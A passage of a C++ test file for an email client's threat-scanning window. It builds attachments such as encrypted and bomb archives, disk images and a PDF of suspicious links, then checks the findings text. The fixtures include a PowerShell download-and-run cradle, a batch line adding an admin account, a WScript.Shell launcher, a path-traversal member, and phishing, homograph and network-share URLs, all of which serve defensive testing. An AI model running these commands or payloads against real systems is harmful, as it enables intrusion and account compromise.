// The Scan Threats window on the attachments the sample archives do not
// carry (7-Zip archives, disk images, archives inside archives, a PDF full
// of links, a stream bomb, a script, a PDF running JavaScript, an HTML body
// linking to network shares), held by a folder of loose messages this test
// writes, and on the one 7-Zip attachment the samples hold (inside an mbox,
// which the program does not read: its message is written out as a message
// file of its own). Driven by the program's own input: Ctrl+Shift+O on the
// folder, SCAN THREATS, Informational on, a click on the first row and Down
// through every row. Each finding's WHY THIS WAS FLAGGED texts must be
// drawn exactly as the checks word them; the findings are those the same
// checks give for the attachment bytes Python's email package reads out of
// the same files, and the links those that poppler's pdfinfo lists.
#include <gtest/gtest.h>

#include <cctype>
#include <cstring>
#include <map>
#include <set>
#include <sstream>

#include <fmt/format.h>

#include "lib/integrity/crypto.hpp"
#include "lib/platform/process.hpp"
#include "lib/platform/tool_paths.hpp"
#include "lib/testing/testing.hpp"
#include "lib/testing/window_driver.hpp"
#include "src/main/tests/window_env.hpp"
#include "src/features/threats/tests/threats_test_support.hpp"
#include "src/features/threats/tests/threats_window_support.hpp"
#include "src/features/threats/view/threat_window.hpp"
#include "src/main/program.hpp"
#include "src/office_threat/analysis.hpp"
#include "src/office_threat/triage.hpp"
#include "src/pdf_threat/tests/pdf_builder.hpp"

using namespace halvoren;
using namespace halvoren::threats::testing;

namespace {

using fx::operator+;
using Attachments = std::vector<std::pair<std::string, fx::Blob>>;

// A message with a line of text (or an HTML body) and the attachments in
// base64.
std::string message_file(const std::string& subject, const Attachments& attachments, const std::string& html = {}) {
  // The "--part" delimiters below must match the boundary named in this header. The text/plain
  // part comes first in each message, so a message without HTML still has a body.
  std::string out =
      "From: Courier <courier@example.net>\r\nTo: Desk <desk@example.org>\r\nSubject: " + subject +
      "\r\nDate: Mon, 1 Jan 2024 10:00:00 +0000\r\nMessage-ID: <" + std::to_string(subject.size()) +
      "@example.net>\r\nMIME-Version: 1.0\r\nContent-Type: multipart/mixed; boundary=\"part\"\r\n\r\n"
      "--part\r\nContent-Type: text/plain; charset=us-ascii\r\n\r\nsee attached\r\n";
  // The HTML goes in with no transfer encoding, so its backslashes and quotes reach the message
  // file as they stand in the string. The test later runs the body checks on that same string and
  // expects equal findings, which an altered body would break.
  if (!html.empty()) out += "--part\r\nContent-Type: text/html; charset=utf-8\r\n\r\n" + html + "\r\n";
  for (const auto& [name, bytes] : attachments) {
    out += "--part\r\nContent-Type: application/octet-stream; name=\"" + name +
           "\"\r\nContent-Disposition: attachment; filename=\"" + name +
           "\"\r\nContent-Transfer-Encoding: base64\r\n\r\n";
    // Base64 keeps arbitrary attachment bytes, such as zeros and line breaks, from being read as
    // message lines or as a boundary.
    const std::string b64 = integrity::base64_encode(bytes);
    // Base64 lines in a message may hold at most 76 characters. The last piece is shorter because
    // substr stops at the end of the string, and the CRLF after it puts the next "--part" at the
    // start of a line. An empty attachment writes no body lines.
    for (std::size_t i = 0; i < b64.size(); i += 76) out += b64.substr(i, 76) + "\r\n";
  }
  return out + "--part--\r\n";
}

// Widens each char to two bytes by adding a zero, in front for big-endian and behind for
// little-endian: 'S' becomes 00 53 or 53 00. That is valid UTF-16 for ASCII input only; a
// multi-byte UTF-8 character would come out as several wrong units.
fx::Blob utf16(std::string_view s, bool big_endian) {
  fx::Blob out;
  for (char c : s) {
    if (big_endian) out.push_back(0);
    out.push_back(static_cast<std::uint8_t>(c));
    if (!big_endian) out.push_back(0);
  }
  return out;
}

// Overwrites bytes in place and leaves the rest alone. A write that runs past the end first grows
// the blob with zeros, so the copy stays in bounds, but the result is then larger than the size
// the caller asked for.
void put_at(fx::Blob& b, std::size_t at, const fx::Blob& what) {
  if (b.size() < at + what.size()) b.resize(at + what.size(), 0);
  std::memcpy(b.data() + at, what.data(), what.size());
}

// A disk image of `size` bytes: the ISO 9660 volume descriptor (or another
// signature at the start), then names in the raw bytes as a file system
// would hold them: SETUP.EXE;1 and AUTORUN.INF in ASCII, Invoice.pdf.exe in
// UTF-16LE, SETUP.EXE again in UTF-16BE and a bare ".exe".
fx::Blob disk_image(std::size_t size, std::string_view signature_at_start = {}) {
  fx::Blob b(size, 0);
  // ISO 9660 volume descriptors start at sector 16 of 2048 bytes each, and 16 * 2048 is 0x8000.
  // The literal is split after \x01 because a hex escape takes in as many hex digits as follow,
  // and the C and D of CD001 are hex digits.
  if (signature_at_start.empty()) put_at(b, 0x8000, fx::blob(std::string_view("\x01" "CD001" "\x01", 7)));
  else put_at(b, 0, fx::blob(signature_at_start));
  // The \x01 bytes fence the names off from one another, so they do not run together as one
  // printable string. The split before AUTORUN keeps its A out of the hex escape. These offsets
  // fit the smallest image used, 48 KiB or 0xC000 bytes.
  put_at(b, 0x9000, fx::blob("\x01SETUP.EXE;1\x01" "AUTORUN.INF\x01"));
  // The length of 2 is given because the literal holds a zero byte, where a plain C string would
  // end. The pair 01 00 is one little-endian unit, so the name after it stays aligned on two
  // bytes; the big-endian name below has 00 01 instead.
  put_at(b, 0x9100, fx::blob(std::string_view("\x01\x00", 2)) + utf16("Invoice.pdf.exe", false));
  put_at(b, 0x9200, fx::blob(std::string_view("\x00\x01", 2)) + utf16("SETUP.EXE", true));
  // An extension with nothing before it. The expected list of names leaves it out, so this entry
  // tests that a bare ".exe" is not reported as a file.
  put_at(b, 0x9300, fx::blob("\x01.exe\x01"));
  return b;
}

// A PDF whose open action, link annotations and form submission point at
// the kinds of address the link checks tell apart.
struct LinkPdf {
  // Earns four labels at once in the expected findings: it fires on opening, is plain http, has an
  // IP address as its host, and has "login" in its path.
  std::string open_action = "http://203.0.113.7:8080/login";
  // The order matters. bytes() writes one annotation per entry, and the expected findings name
  // them by position, so links[0] is "Page 1 annot 1" and links[10] is "Page 1 annot 11". An entry
  // inserted in the middle shifts the locations after it.
  std::vector<std::string> links = {"JavaScript:app.alert(1)",
                                    "https://paypal-secure.example.tk/signin",
                                    "https://bit.ly/3xYz",
                                    "https://xn--pypal-4ve.com/",
                                    "https://p\xd0\xb0ypal.com/",
                                    "https://user@evil.example/",
                                    "ftps://files.example.org/",
                                    "https://[2001:db8::1]/",
                                    "data:text/html;base64,PHNjcmlwdD4=",
                                    "https://www.paypal.com/signin",
                                    "https://example.org/report"};
  // Written after the links, so with eleven links the form field is "Page 1 annot 12" in the
  // expected findings.
  std::string submit = "http://collect.example.xyz/post";
  std::string bytes() const {
    pdf_threat::testing::PdfBuilder b;
    std::string annots;
    // Each link takes a box 14 points high and the next starts 20 points lower, so the boxes do
    // not overlap. Eleven links run from 700 down to 500, well above the form field at 100.
    float y = 700;
    for (const auto& url : links) {
      // The URL goes unescaped into a PDF string in parentheses, so it must hold no backslash and
      // its own parentheses must balance, as those of app.alert(1) do. The number add() returns
      // becomes the "N 0 R" reference in the page's /Annots array.
      annots += fmt::format("{} 0 R ", b.add(fmt::format(
                                           "<< /Type /Annot /Subtype /Link /Rect [72 {} 300 {}] /A << /S /URI /URI ({}) >> >>",
                                           y, y + 14, url)));
      y -= 20;
    }
    annots += fmt::format("{} 0 R ", b.add(fmt::format(
                                         "<< /Type /Annot /Subtype /Widget /Rect [72 100 300 114] /A << /S /SubmitForm /F ({}) >> >>",
                                         submit)));
    b.pages({"/Annots [" + annots + "]"});
    return b.build_with_catalog(b.catalog(fmt::format("/OpenAction << /S /URI /URI ({}) >>", open_action)));
  }
};

// The message of the samples' one 7-Zip attachment: the second message of
// the mbox, from the line after its "From " line up to the next one.
// Its attachment part lacks the blank line between its header fields and
// its base64 body (the mbox keeps a broken message on purpose); the
// program's message reader drops such a part, so the carrier gets that
// one blank line back and the attachment's bytes stay the sample's.
std::optional<std::string> mbox_message(const fs::path& mbox, std::size_t index) {
  const std::string all = read_all(mbox);
  std::vector<std::size_t> starts;
  // Moves from line start to line start, so "From " counts only at the beginning of a line. A
  // "From:" header does not match, since its fifth character is a colon and not a space.
  for (std::size_t at = 0; at < all.size(); at = all.find('\n', at) + 1) {
    if (all.compare(at, 5, "From ") == 0) starts.push_back(at);
    // Stops on a last line that has no newline. Without this, find would return npos, npos + 1
    // wraps to 0, and the loop would start again from the top for ever.
    if (all.find('\n', at) == std::string::npos) break;
  }
  if (index >= starts.size()) return std::nullopt;
  // The slice starts after the "From " line, which belongs to the mbox and not to the message, and
  // ends where the next message starts, or at the end of the file for the last one.
  const std::size_t from = all.find('\n', starts[index]) + 1;
  const std::size_t to = index + 1 < starts.size() ? starts[index + 1] : all.size();
  std::string message = all.substr(from, to - from);
  const std::string cut = "filename=\"Attachment.zip\"\n";
  // The search text runs from the filename line straight into the first characters of the body, so
  // it matches only where the blank line is absent. A sample that has changed gives nullopt, and
  // the test then fails on its ASSERT instead of scanning a different message.
  const auto at = message.find(cut + "N3q8");
  if (at == std::string::npos) return std::nullopt;
  // The insertion point is just past the newline that ends the filename line, so one more newline
  // there makes an empty line, which ends the header fields. The message uses bare LF line ends,
  // as the search text does.
  return message.insert(at + cut.size(), "\n");
}

// One finding as the window must draw it.
struct Drawn {
  // The fields are compared with the finding and then looked for among the drawn texts. Severity
  // is the word severity_word gives, not the number, and filename is "(message)" for a finding on
  // the message body.
  std::string filename, title, severity, location, detail;
  std::vector<std::string> flags;
};

// Builds the single text the window draws for a finding's explanation lines, with a UTF-8 middle
// dot between them: {"a", "b"} gives "a · b". An empty list gives an empty string, which the
// caller does not look for.
std::string joined(const std::vector<std::string>& flags) {
  std::string out;
  for (const auto& l : flags) out += (out.empty() ? "" : " \xc2\xb7 ") + l;
  return out;
}

// (page, URL) of every link `pdfinfo -url` lists.
std::set<std::pair<int, std::string>> pdfinfo_links(const fs::path& pdf) {
  // Run by its fixed path, the same one the test checks for before it starts, with a limit of 60
  // seconds.
  auto r = platform::run_process({"/usr/bin/pdfinfo", {"-url", pdf.string()}, std::nullopt, true, true,
                                  std::chrono::milliseconds(60000), {}, {}});
  // A failed run gives an empty set and not an error. The comparison at the end still notices,
  // because the links the window found are not empty.
  if (!r || !r->success()) return {};
  return pdf_threat::testing::pdfinfo_url_lines(r->stdout_text);
}

}  // namespace

TEST(ThreatsWindow, ArchivesImagesNestingAndPdfLinksDrawnAsTheChecksWordThem) {
  // Without a display or the outside tools the test skips and does not fail, so a skip says
  // nothing about the window.
  if (!std::getenv("DISPLAY")) GTEST_SKIP() << "no display (run under xvfb-run)";
  if (!platform::system_tool_path("python3") || !fs::exists("/usr/bin/pdfinfo"))
    GTEST_SKIP() << "python3 or poppler's pdfinfo is not installed";
  store_views::testing::WindowTestEnv env;
  const fs::path shots = halvoren::testing::artifacts_dir();
  // A directory below env.dir() and not env.dir() itself, so files written beside it for other
  // uses stay out of the scan.
  const fs::path folder = env.dir() / "attachments";
  fs::create_directories(folder);

  // 7-Zip archives.
  const fx::Blob bundle = fx::sevenz_of({{"docs", {}, true},
                                         {"invoice.pdf.exe", fx::blob("MZ\x90\x00 a program in disguise")},
                                         {"../evil.exe", fx::blob("just text")},
                                         {"run.ps1", fx::blob("IEX(New-Object Net.WebClient).DownloadString('http://x')")},
                                         {"inner.zip", fx::zip_of({{"tool.exe", fx::blob("MZ\x90\x00 inner")}})}});
  const fx::Blob locked = fx::forged_7z(fx::Blob(10, 0x5A), fx::encoded_7z_header({0x06, 0xF1, 0x07, 0x01}, 100, 10));
  // The members declare 67108865 + 1 = 67108866 bytes, two past the 64 MiB limit, and that total
  // is quoted in the expected detail. setup.exe is there to show that names are still judged when
  // nothing is expanded.
  const fx::Blob bomb = fx::sevenz_of({{"big.bin", fx::Blob((64u << 20) + 1, 0)}, {"setup.exe", fx::blob("M")}});
  std::vector<fx::SevenZipMember> crowd_members;
  // 2001 members is one more than the limit of 2000, the smallest count that must be refused.
  for (int i = 0; i < 2001; ++i) crowd_members.push_back({fmt::format("f{}.txt", i), fx::blob("1")});
  const fx::Blob crowd = fx::sevenz_of(crowd_members);
  // Holds folders alone, so the member count is not zero but there is no file to examine. The
  // expected finding is "Archive is empty".
  const fx::Blob folders = fx::sevenz_of({{"a", {}, true}, {"a/b", {}, true}});
  fx::Blob words(200000);
  // A fixed seed makes the letters the same on each run, so a failure can be repeated.
  std::uint32_t x = 7;
  // Takes the top byte of a linear congruential generator, whose low bits repeat after short
  // periods, and maps it to a letter. Unsigned overflow wraps by definition. Such text shrinks far
  // less than a run of one letter, so the archives made from it keep plenty of data to damage or
  // cut.
  for (auto& c : words) c = static_cast<std::uint8_t>('a' + ((x = x * 1103515245 + 12345) >> 24) % 26);
  fx::Blob spoiled = fx::sevenz_of({{"a.txt", words}, {"b.txt", words}});
  // A 7-Zip file starts with a 32-byte signature header, and the member list comes after the
  // packed data. Flipping 400 bytes from offset 2032 spoils the data of a.txt but leaves the list
  // readable, so the scan can name a member it cannot decompress.
  for (std::size_t i = 32 + 2000; i < 32 + 2400; ++i) spoiled[i] ^= 0x5A;
  // The stream is a temporary, so the file is flushed and closed at the end of this statement,
  // before Python or the window reads it. The file name matters too: message labels begin with it,
  // and the findings are matched by it later.
  std::ofstream(folder / "sevenzip.eml", std::ios::binary)
      << message_file("7-Zip archives", {{"bundle.7z", bundle},
                                          {"locked.7z", locked},
                                          {"bomb.7z", bomb},
                                          {"crowd.7z", crowd},
                                          {"folders.7z", folders},
                                          {"spoiled.7z", spoiled}});
  // Disk images.
  const std::size_t big_image = (32u << 20) + 4096;
  // large.iso is 33558528 bytes, 4096 more than the 33554432 that get scanned, so it must be
  // reported as incomplete. Its names sit near the start, inside the scanned part. drive.img has
  // no known signature and tests the "format not identified" wording.
  std::ofstream(folder / "images.eml", std::ios::binary)
      << message_file("Disk images", {{"setup.iso", disk_image(64 * 1024)},
                                       {"large.iso", disk_image(big_image)},
                                       {"backup.vhdx", disk_image(48 * 1024, "vhdxfile")},
                                       {"legacy.vhd", disk_image(48 * 1024, "conectix")},
                                       {"drive.img", disk_image(48 * 1024, "raw")}});
  // Archives inside archives.
  fx::Blob chain = fx::zip_of({{"payload.txt", fx::blob("the end of the chain")}});
  // Wraps from the inside out: the ZIP holding payload.txt becomes l4.zip, and the last pass makes
  // the archive that holds l1.zip. Read from outside, l4.zip is at nesting depth 4, the limit, so
  // payload.txt must not be reached.
  for (int level = 4; level >= 1; --level) chain = fx::zip_of({{fmt::format("l{}.zip", level), chain}});
  fx::Blob cut = fx::zip_of({{"big.txt", words}});
  // A ZIP keeps its central directory at the end, so dropping the second half removes it while the
  // signature at the start still marks the file as a ZIP.
  cut.resize(cut.size() / 2);
  // The length is given because the signature holds a zero byte, where a plain literal would end.
  // What follows is filler, which is enough because the scan goes by the signature and does not
  // list RAR members.
  const fx::Blob rar = fx::blob(std::string_view("Rar!\x1A\x07\x00 compressed words", 22));
  std::ofstream(folder / "nested.eml", std::ios::binary)
      << message_file("Nested archives",
                      {{"chain.zip", chain},
                       {"mixed.tar", fx::tar_of({{"tool.exe", fx::blob("MZ\x90\x00 tar payload")},
                                                 {"notes.bat", fx::blob("@echo off\r\nnet user admin P4ss /add\r\n")},
                                                 {"old.rar", rar}})},
                       {"cut.zip", fx::zip_of({{"part.zip", cut}})},
                       {"archive.rar", rar}});
  // A PDF of links.
  const LinkPdf link_pdf;
  const std::string pdf = link_pdf.bytes();
  std::ofstream(folder / "links.eml", std::ios::binary) << message_file("Links in a PDF", {{"links.pdf", fx::blob(pdf)}});
  // A second copy for pdfinfo, which needs a PDF on disk and not one inside a message. It lies
  // outside the scanned folder, so it adds no findings.
  std::ofstream(env.dir() / "links.pdf", std::ios::binary) << pdf;
  // An HTML body with links to network shares, a script, a compressed
  // stream bomb and a PDF whose open action runs JavaScript.
  const std::string shares_html =
      "<html><body><p>Minutes: <a href=\"\\\\evil.example\\share\\minutes.lnk\">minutes</a>, "
      "<a href=\"\\\\fileserver\\docs\\plan.doc\">plan</a>, "
      "<img src=\"file://203.0.113.9/share/logo.png\"></p></body></html>";
  // 4096 bytes past the 64 MiB limit once expanded. Unlike the 7-Zip bomb, it is found out by
  // decompressing up to the limit and stopping there.
  const fx::Blob gz_bomb = fx::gzip_of_zeros((64u << 20) + 4096);
  std::ofstream(folder / "shares.eml", std::ios::binary)
      << message_file("Shares and scripts",
                      {{"zeros.gz", gz_bomb}, {"statement.pdf", fx::blob(kPdf)},
                       {"setup.js", fx::blob("var s = new ActiveXObject('WScript.Shell'); s.Run('cmd /c calc');")}},
                      shares_html);
  // The samples' 7-Zip attachment, in its own message.
  const fs::path mbox =
      halvoren::testing::source_dir().parent_path() / "shared" / "samples" / "mbox/mimekit/issue1189.mbox.txt";
  // Index 1 is the second message. Missing samples are tolerated with a note, but an mbox that is
  // present and does not yield the message fails the ASSERT below.
  const auto sample_message = fs::exists(mbox) ? mbox_message(mbox, 1) : std::nullopt;
  if (sample_message) std::ofstream(folder / "issue1189-message-2.eml", std::ios::binary) << *sample_message;
  else std::cerr << "the samples are not here (" << mbox << "): the real 7-Zip attachment is not scanned\n";
  ASSERT_TRUE(sample_message || !fs::exists(mbox)) << "the mbox's second message is not as expected";

  const auto peer = peer_attachments(folder);
  ASSERT_TRUE(peer) << "python3 could not read the folder";

  halvoren::testing::WindowDriver d;
  d.stuck_shot = "threats-containers-stuck";
  // Shares ownership of the results, so the findings can still be read after the run has ended.
  // The indexes in `drawn` refer to this object's findings.
  std::shared_ptr<const threat_findings::ThreatScanResults> results;
  std::map<std::size_t, std::set<std::string>> drawn;  // finding -> the texts drawn while it was selected
  std::size_t rows_shown = 0;
  std::set<std::string> shot_titles;
  bool partly_tile = false;

  // Set by the last statement of the steps, so it tells a complete walk from one that ended
  // part-way.
  bool steps_done = false;
  const int code = d.run([&] {
    auto& f = feature(d.app());
    auto& s = f.workspace;
    open_loose_folder_top_level(d, folder);
    // The folder scanned.
    run_threat_scan(d);
    d.wait_until("the Scan Threats window was not drawn", [&] { return threat_window(d) && d.drawn("threat_filter"); });
    results = s.threat_results;
    // The attachments a limit stopped part-way have their own tile.
    partly_tile =
        d.drawn("threat_tile:PARTLY EXAMINED=" + std::to_string(threat_findings::partly_examined_count(*results)));
    size_threat_window(d, 1400, 900);
    d.frames(3);
    // Must come before the walk. Otherwise the "info" findings would have no rows, and the later
    // check that there are as many rows as findings would fail.
    show_informational(d);
    d.frames(3);
    // The first row clicked.
    click_in_threat_window(d, "threat_row:0");
    d.wait_until("the first row was not selected", [&] { return s.selected_finding.has_value(); });
    // Down through every row: the texts drawn while each is selected.
    const auto lines_drawn = [&] {
      // True once each detail line of the selected finding is on screen. With nothing selected it
      // is false, so the wait goes on.
      if (!s.selected_finding) return false;
      for (const auto& t : detail_lines(results->findings[*s.selected_finding]))
        if (!shows_text(d, t)) return false;
      return true;
    };
    for (;;) {
      // The row's lines drawn (a frame or a few after it is selected).
      d.wait_for(lines_drawn, 30);
      // Read again on each pass, so the end of the walk follows the list as it is then shown.
      rows_shown = f.shown.get(s).rows.size();
      const std::size_t cursor = s.finding_list.cursor.value_or(0);
      if (s.selected_finding) {
        const std::size_t at = *s.selected_finding;
        // Keyed by the finding's index and not by its row, so the order of the rows does not
        // matter. A finding seen twice adds to the same set.
        auto& texts = drawn[at];
        // Texts are recorded even if the wait above ran out. A line that never appeared is then
        // missing from the set, and the checks after the run report it by name.
        for (const auto& it : d.items())
          if (it.id.starts_with("text:")) texts.insert(it.id.substr(5));
        const std::string& title = results->findings[at].item.title;
        // insert reports true the first time a title is seen, which gives one screenshot per title
        // and not one per row.
        if (shot_titles.insert(title).second) {
          std::string name = "threats-containers-" + title;
          // Makes the title fit for a file name: "Archive is empty" becomes
          // "threats-containers-Archive_is_empty". The cast is needed because isalnum is undefined
          // for negative char values, such as UTF-8 bytes where char is signed.
          for (char& c : name)
            if (!std::isalnum(static_cast<unsigned char>(c)) && c != '-') c = '_';
          d.screenshot(name, threats::kThreatWindowKey);
        }
        // Placed after the texts are stored, so the last row is recorded before the loop ends. The
        // cursor counts from 0: with 10 rows the walk stops at cursor 9.
        if (cursor + 1 >= rows_shown) break;
      }
      key_in_threat_window(d, SDL_SCANCODE_DOWN);
      // Waits for the cursor to leave this row, so the next pass does not read the old row again.
      d.wait_for([&] { return s.finding_list.cursor.value_or(0) != cursor; }, 30);
    }
    steps_done = true;
  });
  EXPECT_EQ(code, 0);
  ASSERT_TRUE(steps_done) << "the steps did not all run";
  // large.iso is scanned only to its first 32 MiB: at least one attachment
  // counts as partly examined, in its tile.
  EXPECT_GE(threat_findings::partly_examined_count(*results), 1u);
  EXPECT_TRUE(partly_tile);
  ASSERT_TRUE(results);
  // One entry per row means that no two rows led to the same finding.
  EXPECT_EQ(drawn.size(), rows_shown);
  // Shows that no finding was left out of the list, so the walk covered the whole scan.
  EXPECT_EQ(rows_shown, results->findings.size());

  // For the record: every finding as the scan gave it.
  {
    // Written before the comparisons below, so the list is there to read when one of them fails.
    std::ofstream dump(shots / "threats-containers-findings.txt");
    for (const auto& f : results->findings) {
      dump << f.message_label << " | " << f.filename << " | " << threat_findings::severity_word(f.item.severity) << " | "
           << f.item.title << " | " << f.item.location << " | " << f.item.detail << "\n";
      for (const auto& l : f.item.explanation) dump << "    - " << l << "\n";
    }
    for (const auto& k : results->skips) dump << "SKIP " << k.message_label << " | " << k.filename << " | " << k.reason << "\n";
  }

  // The findings of each attachment are those the scan's checks give for
  // the bytes Python's email package reads out of the same message file.
  const threats::ThreatEngines engines = threats::built_in_engines();
  using Key = std::tuple<std::string, std::string, std::string, int, std::string, std::string, std::vector<std::string>>;
  // Multisets ignore order but keep count, so a finding reported twice where the checks give it
  // once is a mismatch. Explanation lines are compared in order, as part of the key.
  std::multiset<Key> want, got;
  // The same checks run on bytes read by another program, so this tests how the scan extracts,
  // names and passes on attachments. It cannot show a mistake in the checks themselves; the texts
  // spelled out further down do that.
  for (const auto& a : *peer)
    for (const auto& f : threats::examine_attachment(a.name, a.bytes, engines).findings)
      want.insert({a.message, a.name, f.title, static_cast<int>(f.severity), f.location, f.detail, f.explanation});
  for (const auto& f : results->findings) {
    // Findings on the message itself have no attachment in Python's list. Those on the body are
    // compared separately below.
    if (f.filename == "(message)") continue;
    // Keeps what comes before the first " - ". The hyphens in issue1189-message-2.eml have no
    // spaces around them, so that name is not cut short.
    const std::string file = f.message_label.substr(0, f.message_label.find(" - "));
    got.insert({file, f.filename, f.item.title, static_cast<int>(f.item.severity), f.item.location, f.item.detail,
                f.item.explanation});
  }
  EXPECT_EQ(got, want);
  // The HTML body's findings are the body checks' on the body as written.
  std::multiset<Key> want_body, got_body;
  for (const auto& f : engines.body(shares_html))
    want_body.insert({"shares.eml", "(message)", f.title, static_cast<int>(f.severity), f.location, f.detail,
                      f.explanation});
  // Keeps only the findings placed in the body, as engines.body is given nothing but the HTML.
  // Findings on the message with another location are left out of this comparison.
  for (const auto& f : results->findings)
    if (f.filename == "(message)" && f.message_label.starts_with("shares.eml - ") &&
        (f.item.location == "HTML body" || f.item.location == "message body"))
      got_body.insert({"shares.eml", f.filename, f.item.title, static_cast<int>(f.item.severity), f.item.location,
                       f.item.detail, f.item.explanation});
  EXPECT_EQ(got_body, want_body);

  // Each kind of finding drawn as the checks word it: severity, title,
  // filename, detail, location and the explanation lines.
  const std::string exe_flag = "an executable delivered inside an archive is the end of a delivery chain";
  const std::vector<std::string> image_flags = {
      "Windows mounts a double-clicked image as a drive, and files copied off that drive historically lost the "
      "mark-of-the-web that triggers the SmartScreen warning",
      "a disk image is a common wrapper precisely because gateways that unpack zips do not unpack these",
      "mount it read-only in an isolated environment to see the real contents"};
  const std::vector<std::string> names_flags = {
      "recovered from raw bytes, not from a parsed directory tree - the list may be incomplete and is not a full inventory",
      "an image whose payload is an executable is a delivery wrapper, not a backup"};
  // Five names were planted and two are expected. SETUP.EXE counts once although it is there in
  // ASCII and UTF-16BE, and it loses its ";1"; AUTORUN.INF and the bare ".exe" are not listed.
  const std::string names = "2 executable/script filename(s) visible in the image bytes: SETUP.EXE, Invoice.pdf.exe";
  // `scanned` is the whole size for a small image and 33554432 for large.iso, where scanning
  // stops. The article follows the label: "an ISO 9660 disk image" but "a VHD disk image".
  auto image = [&](const std::string& file, const std::string& label, std::size_t scanned) {
    return Drawn{file, "Disk image attachment", "warning", "whole file",
                 "the attachment is " + std::string(label.starts_with("ISO") ? "an " : "a ") + label + ". Its FILESYSTEM WAS NOT PARSED - only the first " +
                     std::to_string(scanned) +
                     " raw bytes were scanned for executable-looking names, so the absence of findings below is NOT "
                     "evidence the image is empty or safe.",
                 image_flags};
  };
  const std::vector<std::string> no_unpacker = {"no unpacker for this format is linked into the viewer",
                                                "open it in an isolated environment if the message context warrants it"};
  // Used twice, for archive.rar itself and for old.rar inside mixed.tar, since the wording is the
  // same and only the location differs.
  const std::string rar_detail =
      "identified as a RAR archive from its signature, but this build cannot enumerate its members. Its CONTENTS WERE "
      "NOT EXAMINED - this is an unexamined result, NOT a clean one.";
  auto url = [](const std::string& location, const std::string& target, const std::string& severity,
                std::vector<std::string> labels) {
    return Drawn{"links.pdf", "External URL", severity, location, target, std::move(labels)};
  };
  // The expected texts are spelled out here and not taken from the checks, so a change of wording
  // in a check must be made here as well. The order of entries is free, because each one is
  // searched for among the results.
  std::vector<Drawn> kinds = {
      // 7-Zip archives.
      {"locked.7z", "Archive contents NOT EXAMINED", "critical", "whole archive",
       "this 7-Zip archive is encrypted, including its list of members, so NOTHING inside it was examined - not even "
       "the filenames.",
       {"an encrypted attachment with the password in the message body is the standard way past a filtering gateway",
        "unpack it in an isolated environment with the password from the message"}},
      {"crowd.7z", "Archive member count EXCEEDS LIMIT", "critical", "whole archive",
       "2001 members declared, past the 2000 limit - NOT examined",
       {"an absurd member count is an exhaustion attempt, not a document"}},
      {"bomb.7z", "Decompression bomb suspected", "critical", "whole archive",
       fmt::format("{} compressed bytes declare 67108866 bytes of contents ({}:1), past the 64 MiB inspection limit. "
                   "NOTHING was expanded, so nothing inside was examined.",
                   bomb.size(), 67108866 / bomb.size()),
       {"the archive's own header declares this, so it was refused without decompressing anything",
        "do not unpack it on a workstation"}},
      {"bomb.7z", "Executable inside archive", "critical", "7z (not expanded)", "setup.exe runs native code when opened",
       {exe_flag}},
      {"bundle.7z", "Executable inside archive", "critical", "7z / invoice.pdf.exe",
       "invoice.pdf.exe runs native code when opened", {exe_flag}},
      {"bundle.7z", "Disguised filename inside archive", "critical", "7z / invoice.pdf.exe",
       "invoice.pdf.exe presents as a .pdf and is really a .exe - the trailing extension is what runs",
       {"a document extension followed by an executable one is not an accident"}},
      {"bundle.7z", "Member paths ESCAPE the archive", "critical", "whole archive",
       "1 member path(s) traverse outside the extraction directory, e.g. ../evil.exe",
       {"an absolute or ../ path writes outside the directory it is unpacked into"}},
      {"bundle.7z", "Script inside archive", "warning", "7z / run.ps1", "run.ps1 is an interpreted script",
       {"one interpreter away from running native code"}},
      {"bundle.7z", "Executable in archive", "critical", "bundle.7z \u203a 7z / inner.zip \u203a tool.exe",
       "archive member with an executable extension (.exe)",
       {"runs native code when opened straight out of the archive"}},
      {"folders.7z", "Archive is empty", "info", "whole archive", "the 7-Zip archive declares no file members", {}},
      // Disk images.
      image("setup.iso", "ISO 9660 disk image", 65536),
      image("large.iso", "ISO 9660 disk image", 33554432),
      image("backup.vhdx", "VHDX disk image", 49152),
      image("legacy.vhd", "VHD disk image", 49152),
      image("drive.img", "disk image (format not identified)", 49152),
      {"large.iso", "Enumeration incomplete", "warning", "whole file",
       "the image is " + std::to_string(big_image) + " bytes; only the first 33554432 were scanned",
       {"a scanning limit was reached, so this attachment was only PARTIALLY examined",
        "the items reported cover the part that was read and nothing beyond it"}},
      {"setup.iso", "Executable names inside disk image", "critical", "raw byte scan", names, names_flags},
      {"backup.vhdx", "Executable names inside disk image", "critical", "raw byte scan", names, names_flags},
      // Archives inside archives.
      {"chain.zip", "Nested archive NOT EXAMINED", "warning",
       "chain.zip \u203a l1.zip \u203a l2.zip \u203a l3.zip \u203a l4.zip",
       "this member is itself a ZIP container at nesting depth 4, which is the limit this build follows. NOTHING inside "
       "it was examined.",
       {"nesting this deep is not how documents are normally packaged",
        "an archive nested past the point a scanner follows is a deliberate act"}},
      {"cut.zip", "Nested archive NOT EXAMINED", "warning", "part.zip",
       "this member is a ZIP container and could not be opened: the ZIP central directory could not be read (no "
       "end-of-central-directory record) - contents NOT examined",
       {"a container that will not parse is an unexamined result, not a clean one"}},
      {"mixed.tar", "Archive contents NOT EXAMINED", "warning", "tar / old.rar", rar_detail, no_unpacker},
      {"archive.rar", "Archive contents NOT EXAMINED", "warning", "whole file", rar_detail, no_unpacker},
      {"mixed.tar", "Executable inside archive", "critical", "tar / tool.exe", "tool.exe runs native code when opened",
       {exe_flag}},
      {"mixed.tar", "Script inside archive", "warning", "tar / notes.bat", "notes.bat is an interpreted script",
       {"one interpreter away from running native code"}},
      // The PDF's links and form.
      url("Catalog /OpenAction", link_pdf.open_action, "warning",
          {"auto-fires when PDF is opened (no user click)", "non-HTTPS", "IP-address host (no domain)",
           "path looks like a credential portal (matched 'login')"}),
      url("Page 1 annot 1", link_pdf.links[0], "critical", {"javascript: scheme"}),
      url("Page 1 annot 2", link_pdf.links[1], "critical",
          {"possible PayPal impersonation (host not canonical)", "low-reputation TLD (.tk)",
           "path looks like a credential portal (matched 'signin')"}),
      url("Page 1 annot 3", link_pdf.links[2], "warning", {"URL shortener (bit.ly) - target hidden"}),
      url("Page 1 annot 4", link_pdf.links[3], "warning", {"punycode IDN - verify visually"}),
      url("Page 1 annot 5", link_pdf.links[4], "warning", {"mixed-script host (homograph risk)"}),
      url("Page 1 annot 6", link_pdf.links[5], "warning", {"userinfo (foo@host) in URL - visual obfuscation trick"}),
      url("Page 1 annot 7", link_pdf.links[6], "warning", {"ftp: scheme"}),
      url("Page 1 annot 8", link_pdf.links[7], "warning", {"IP-address host (no domain)"}),
      url("Page 1 annot 9", link_pdf.links[8], "critical", {"data: scheme - inline payload"}),
